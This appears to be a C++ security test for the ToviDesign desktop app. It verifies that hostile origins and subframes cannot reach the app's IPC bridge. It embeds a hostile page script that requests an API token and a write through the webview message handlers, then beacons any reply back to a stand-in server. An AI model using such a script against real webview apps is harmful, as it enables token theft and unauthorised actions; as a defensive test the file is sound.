// Who the page bridge of the real ToviDesign hears: only the top frame of
// the application's own page. A local server stands in for a hostile site,
// both under its own address and, as the browser's proxy, for the name
// tovi.app; its pages try every road to the bridge.
#include <gtest/gtest.h>

#include <memory>
#include <set>

#include "tests/desktop/desktop_program.h"
#include "tests/desktop/page_program.h"
#include "tests/support/stand_in_server.h"

namespace tovi {
namespace {

using namespace std::chrono_literals;
using test::eventually;
using test::PageProgram;

class PageOriginProgramTest : public testing::Test {
 protected:
  void SetUp() override {
    if (!std::getenv("TOVI_DISPLAY_TEST")) GTEST_SKIP() << "runs on a private display: tests/desktop/with_display.sh";
  }
};

// A hostile page: it posts a write and a token request through window.ipc
// and straight to the handler, and tells its server what it did and any
// reply it got.
constexpr const char kHostilePage[] = R"HTML(<!doctype html><html><body><script>
window.toviReply = function (id, err, res) {
  new Image().src = '/got-reply?' + encodeURIComponent(JSON.stringify([id, err, res]));
};
function send(m) {
  var text = JSON.stringify(m);
  try { window.ipc.postMessage(text); } catch (e) {}
  try { window.webkit.messageHandlers.ipc.postMessage(text); } catch (e) {}
}
send({id: 7, method: 'hostileWrite', args: [location.href]});
send({id: 8, method: 'apiToken', args: []});
new Image().src = '/posted';
</script></body></html>)HTML";

TEST_F(PageOriginProgramTest, NoOtherOriginAndNoSubframeReachesTheBridge) {
  test::TempDir scratch;
  const auto routes = scratch / "routes.json";
  test::write_file(routes, "{}");
  test::StandInOptions options;
  options.routes = routes;
  test::StandInServer site(options);
  const Json page = {{"status", 200}, {"headers", {{"Content-Type", "text/html"}}}, {"body", kHostilePage}};
  // Directly, and as a proxy for both names (absolute request targets).
  test::write_file(
      routes, to_compact(Json{
                  {"/index.html", page}, {"http://tovi.app/index.html", page}, {site.origin() + "/index.html", page}}));
  test::ScopedEnv proxy("http_proxy", site.origin().c_str());
  test::ScopedEnv proxy_upper("HTTP_PROXY", site.origin().c_str());
  test::ScopedEnv direct("no_proxy", "");

  PageProgram app(R"JS(
var site = ')JS" + site.origin() +
                      R"JS(';
function frame(src) { var f = document.createElement('iframe'); f.src = src; document.body.appendChild(f); }
if (role === 'frame') {
  // A subframe of the application's own origin has no window.ipc; the
  // handler itself is there.
  window.webkit.messageHandlers.ipc.postMessage(JSON.stringify({id: 9, method: 'frameWrite', args: []}));
  parent.postMessage('frame-posted', '*');
} else if (role === 'main') {
  window.addEventListener('message', async function (e) {
    if (e.data !== 'frame-posted') return;
    // A round trip behind the frame's message.
    var r = await call('echo');
    report('frame-done', r[1]);
    frame('http://tovi.app/index.html');
    frame(site + '/index.html');
    await sleep(3000);
    location.href = 'http://tovi.app/index.html';
    await sleep(1000);
    location.href = site + '/index.html';
    await sleep(1000);
    r = await call('echo');
    report('still-here', location.href, r[1]);
  });
  frame('tovi://app/index.html?role=frame');
}
)JS",
                  false,
                  Json{{"echo", {{"result", "echoed"}}},
                       {"hostileWrite", {{"result", "written"}}},
                       {"frameWrite", {{"result", "written"}}},
                       {"apiToken", {{"result", "secret-token"}}}});
  test::DesktopRun run(app.program, app.core.dir.path(), app.core.data.string());
  auto done = app.wait_report("frame-done");
  ASSERT_TRUE(done) << run.err();
  EXPECT_EQ(*done, Json::parse(R"(["frame-done","echoed"])"));
  // The top navigations were refused: the application page stayed.
  auto still = app.wait_report("still-here");
  EXPECT_EQ(still.value_or(Json()), Json::parse(R"(["still-here","tovi://app/index.html","echoed"])")) << run.err();

  std::set<std::string> reached;
  for (const auto& event : app.core.events_of("service")) {
    const Json line = Json::parse(event["line"].get<std::string>(), nullptr, false);
    if (line.is_object()) reached.insert(line.value("method", ""));
  }
  EXPECT_EQ(reached.count("hostileWrite"), 0u);
  EXPECT_EQ(reached.count("apiToken"), 0u);
  EXPECT_EQ(reached.count("frameWrite"), 0u);
  for (const auto& path : site.requested_paths()) {
    EXPECT_EQ(path.find("got-reply"), std::string::npos) << path;
    EXPECT_EQ(path.find("posted"), std::string::npos) << path;
  }
}

}  // namespace
}  // namespace tovi
